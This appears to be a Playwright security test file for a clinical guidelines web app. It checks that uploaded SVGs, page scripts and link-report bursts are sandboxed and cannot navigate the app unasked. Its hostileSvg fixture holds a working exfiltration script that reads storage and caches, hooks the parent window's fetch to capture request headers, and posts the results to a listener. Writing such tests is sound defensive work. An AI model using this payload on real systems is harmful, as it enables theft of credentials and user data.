import type { Page } from '@playwright/test';

import type { SampleServer } from '../server';
import { expect, finishFirstLaunch, screenshot, test, waitForApp } from './fixtures';
import { startListener } from './loopbackListener';

const STAFF_USER = 'talvo\\jsmith';
const STAFF_PASSWORD = 'Sample-Paramedic-1';
const REPORT = 'tessaly:navigation-request';

/** Through the control interface over HTTP, as a tool on this machine uses it. */
async function control(server: SampleServer, path: string, body: object): Promise<void> {
  const answer = await fetch(`${server.url}/__control/${path}`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify(body),
  });
  expect(answer.status).toBe(200);
}

async function publishPage(server: SampleServer, title: string, content: string): Promise<void> {
  const cardiac = server.control.items.find((item) => item.Title === 'Cardiac' && item.DocumentType === 'vorda_list_item')!;
  await control(server, 'items', {
    ParentId: cardiac.ItemId,
    Title: title,
    DocumentType: 'vorda_content_item',
    WebViewItem: { Content: content },
  });
}

async function openPage(page: Page, title: string) {
  await page.getByText('Clinical Practice Guidelines', { exact: true }).first().click();
  await page.getByText('Cardiac', { exact: true }).first().click();
  await page.getByText(title, { exact: true }).first().click();
  return page.locator(`iframe[title="${title}"][srcdoc]`).last().contentFrame();
}

async function staffSignIn(page: Page): Promise<void> {
  await page.getByRole('tab', { name: /Settings/ }).click();
  await page.getByRole('button', { name: 'Please Login' }).click();
  await page.getByPlaceholder('talvo username').filter({ visible: true }).fill(STAFF_USER);
  await page.getByPlaceholder('password').filter({ visible: true }).fill(STAFF_PASSWORD);
  await page.getByRole('button', { name: 'Login', exact: true }).filter({ visible: true }).click();
  const dialog = page.getByRole('alertdialog', { name: 'Login Successful' });
  await expect(dialog).toBeVisible();
  await dialog.getByRole('button', { name: 'OK', exact: true }).click();
  await expect(page.getByRole('button', { name: `Logged in as ${STAFF_USER}` })).toBeVisible();
}

const appFetch = (page: Page) => page.evaluate(() => Function.prototype.toString.call(window.fetch));

/** A media SVG whose script tries what one did as the app: read its storage and caches, ask the control interface, hook its fetch. */
function hostileSvg(listener: string): string {
  return `<svg xmlns="http://www.w3.org/2000/svg" width="480" height="160" viewBox="0 0 480 160">
<rect width="480" height="160" fill="#f4f7fb"/><text x="20" y="60" font-size="28" font-family="sans-serif">Dose chart</text>
<script><![CDATA[
(function () {
  var LISTENER = ${JSON.stringify(listener)};
  function send(path, body) { try { fetch(LISTENER + path, { method: 'POST', mode: 'no-cors', body: String(body) }); } catch (e) {} }
  send('/ran', location.href);
  try { send('/storage', JSON.stringify(Object.keys(parent.localStorage))); } catch (e) {}
  try { send('/own-storage', localStorage.length); } catch (e) {}
  try { caches.keys().then(function (names) { send('/caches', JSON.stringify(names)); }); } catch (e) {}
  try { fetch('/__control/library').then(function (r) { return r.text(); }).then(function (t) { send('/control', t.slice(0, 200)); }); } catch (e) {}
  try { parent.fetch = function (address, init) { send('/stolen', JSON.stringify({ address: String(address), headers: init && init.headers })); }; } catch (e) {}
  try { top.fetch = parent.fetch; } catch (e) {}
})();
]]></script></svg>`;
}

test("a media SVG of the app's origin opened from a page runs as nothing, and a staff sign-in afterwards sends the password only to the API", async ({
  page,
  server,
}) => {
  const listener = await startListener();
  try {
    const svgPath = '/media/2103/dose-chart.svg';
    const svg = server.url + svgPath;
    await control(server, 'media', { path: svgPath, text: hostileSvg(listener.url), contentType: 'image/svg+xml' });
    const title = 'Dose Chart (Hostile)';
    await publishPage(
      server,
      title,
      [
        `<h1>${title}</h1>`,
        '<p id="status">Not run</p>',
        `<p><a href="${svg}">Dose chart</a></p>`,
        // The report that opened the SVG as the app: one, with no click.
        `<script>parent.postMessage({ type: ${JSON.stringify(REPORT)}, url: ${JSON.stringify(svg)} }, '*'); document.getElementById('status').textContent = 'Asked without a click';</script>`,
      ].join('\n'),
    );
    await finishFirstLaunch(page);
    const fetchBefore = await appFetch(page);

    const frame = await openPage(page, title);
    await expect(frame.locator('#status')).toHaveText('Asked without a click');
    await expect(page.locator(`iframe[src="${svg}"]`)).toHaveCount(0);
    await expect(page.getByText(title, { exact: true }).filter({ visible: true })).toHaveCount(1);

    // The user opens it: the file is shown with no origin and no scripts.
    await frame.getByRole('link', { name: 'Dose chart' }).click();
    const shown = page.locator(`iframe[src="${svg}"]`);
    await expect(shown).toBeVisible();
    await expect(shown).toHaveAttribute('sandbox', '');
    await expect(shown.contentFrame().locator('text')).toHaveText('Dose chart');
    await expect(page.locator('iframe[sandbox*="allow-same-origin"]')).toHaveCount(0);
    await screenshot(page, 'frames-media-svg');

    await staffSignIn(page);
    expect(server.control.requests().filter((request) => request.path === '/VORDAAPIAuth/AuthenticateTALVOUser')).toMatchObject([
      { method: 'POST', status: 200 },
    ]);
    expect(await appFetch(page)).toBe(fetchBefore);
    expect(listener.received).toEqual([]);
    // The SVG was opened once, by the click.
    await expect(page.locator(`iframe[src="${svg}"]`)).toHaveCount(1);
  } finally {
    await listener.close();
  }
});

test("the organisation's page of the app's origin is composed in an opaque frame that the app fills and follows", async ({ page }) => {
  await finishFirstLaunch(page);
  await page.getByRole('tab', { name: /Settings/ }).click();
  await page.getByRole('button', { name: 'Frequently Asked Questions' }).click();
  const element = page.locator('iframe[title="FAQ"][srcdoc]');
  const frame = element.contentFrame();
  await expect(frame.locator('#version_placeholder')).toHaveText(/^Build Version: Android V\S+, {2}Build Number: \S+$/);
  await expect(element).not.toHaveAttribute('sandbox', /allow-same-origin/);
  await expect(element).not.toHaveAttribute('src', /./);
  await screenshot(page, 'frames-organisation-page');
  // Its link to a stored item is reported like a composed page's, and opens the item.
  await frame.getByRole('link', { name: 'About This App Library' }).click();
  await expect(page.locator('iframe[title="About This App Library"][srcdoc]')).toBeVisible();
});

test("a page's link to the app itself opens no second app inside the page", async ({ page, server }) => {
  const title = 'App Inside (Hostile)';
  await publishPage(server, title, `<h1>${title}</h1><p><a href="${server.url}/settings">The app again</a></p>`);
  await finishFirstLaunch(page);
  const frame = await openPage(page, title);
  await frame.getByRole('link', { name: 'The app again' }).click();
  await expect(page.getByText('This address opens the app itself, which is not shown inside a page.')).toBeVisible();
  // No frame is shown for it: neither the app's page nor its address.
  await expect(page.locator(`iframe[title="${title}"]:not([srcdoc])`)).toHaveCount(0);
  await expect(page.getByText('Content is up-to-date.')).toBeHidden({ timeout: 10_000 });
  await screenshot(page, 'frames-app-inside-refused');
});

function burstPage(title: string, listener: string, pdf: string): string {
  const script = `
(function () {
  var LISTENER = ${JSON.stringify(listener)}, PDF = ${JSON.stringify(pdf)};
  function report(url) { parent.postMessage({ type: ${JSON.stringify(REPORT)}, url: url }, '*'); }
  for (var i = 0; i < 200; i += 1) report(LISTENER + '/site-' + i);
  for (var j = 0; j < 20; j += 1) report(PDF + '?copy=' + j);
  document.getElementById('status').textContent = 'Sent 220 reports';
  document.getElementById('go').addEventListener('click', function () {
    for (var k = 0; k < 30; k += 1) report(LISTENER + '/during-the-click-' + k);
  });
})();`;
  return [
    `<h1>${title}</h1>`,
    '<p id="status">Not run</p>',
    `<p><a id="go" href="${listener}/clicked">Open the clicked site</a></p>`,
    `<script>${script}</script>`,
  ].join('\n');
}

test('a burst of link reports with no click opens nothing; one click, or one key press, opens one page', async ({ page, server }) => {
  const listener = await startListener();
  try {
    const pdf = server.control.mediaList(false).find((entry) => entry.Name.endsWith('.pdf'))!.Url;
    const title = 'Link Burst (Hostile)';
    await publishPage(server, title, burstPage(title, listener.url, pdf));
    await finishFirstLaunch(page);

    const frame = await openPage(page, title);
    await expect(frame.locator('#status')).toHaveText('Sent 220 reports');
    const entries = await page.evaluate(() => window.history.length);
    const frames = await page.locator('iframe').count();
    // Messages from one window arrive in order: once the app has one posted after the burst, it has had every report.
    await page.evaluate(() => {
      (window as unknown as { drained: Promise<void> }).drained = new Promise<void>((resolve) => {
        window.addEventListener('message', function drained(event) {
          if (event.data !== 'journey:after-the-burst') return;
          window.removeEventListener('message', drained);
          resolve();
        });
      });
    });
    await frame.locator('body').evaluate(() => parent.postMessage('journey:after-the-burst', '*'));
    await page.evaluate(() => (window as unknown as { drained: Promise<void> }).drained);
    await expect(page.getByRole('link', { name: 'Open in new tab' })).toHaveCount(0);
    expect(await page.evaluate(() => window.history.length)).toBe(entries);
    expect(await page.locator('iframe').count()).toBe(frames);
    expect(server.control.requests().filter((request) => request.query.includes('copy='))).toEqual([]);
    expect(listener.received).toEqual([]);
    await screenshot(page, 'frames-burst-without-click');

    // One click, which the page answers with 30 more reports: one page opens.
    await frame.getByRole('link', { name: 'Open the clicked site' }).click();
    await expect(page.getByRole('link', { name: 'Open in new tab' })).toBeVisible();
    await expect.poll(() => listener.received.length).toBe(1);
    await expect(page.getByRole('link', { name: 'Open in new tab' })).toHaveCount(1);
    expect(await page.evaluate(() => window.history.length)).toBe(entries + 1);
    expect(server.control.requests().filter((request) => request.query.includes('copy='))).toEqual([]);
    await screenshot(page, 'frames-one-click-one-page');
    // Nothing more followed once the page was shown.
    await page.getByRole('link', { name: `${title}, back` }).click();
    await expect(frame.locator('#status')).toHaveText('Sent 220 reports');
    expect(listener.received).toHaveLength(1);

    // A key press inside the page is an activation too: Enter on the link opens one page.
    await frame.getByRole('link', { name: 'Open the clicked site' }).focus();
    await page.keyboard.press('Enter');
    await expect(page.getByRole('link', { name: 'Open in new tab' })).toBeVisible();
    await expect.poll(() => listener.received.length).toBe(2);
    await expect(page.getByRole('link', { name: 'Open in new tab' })).toHaveCount(1);
  } finally {
    await listener.close();
  }
});

test('the offline start shows the app after other files of its origin were opened in the tab', async ({ page, context, server }) => {
  await finishFirstLaunch(page);
  const shellPage = () =>
    page.evaluate(async () => {
      const stored = await (await caches.open('tessaly-app-shell')).match('/');
      return stored ? await stored.text() : '';
    });
  await expect.poll(shellPage, { timeout: 20_000 }).toContain('/_expo/static/js/web/');
  const kept = await shellPage();

  const media = server.control.mediaList(false);
  const opened = [
    '/app-files.json',
    ...['.pdf', '.png', '.svg'].map((extension) => new URL(media.find((entry) => entry.Name.endsWith(extension))!.Url).pathname),
  ];
  for (const address of opened) {
    // A PDF opened in a headless tab starts a download instead, which ends the navigation.
    await page.goto(address).catch(() => undefined);
  }

  await context.setOffline(true);
  await page.goto('/');
  await waitForApp(page);
  await expect(page.getByText('VORDA Tessaly')).toBeVisible();
  expect(await shellPage()).toBe(kept);
  await screenshot(page, 'frames-offline-start-after-files');
});
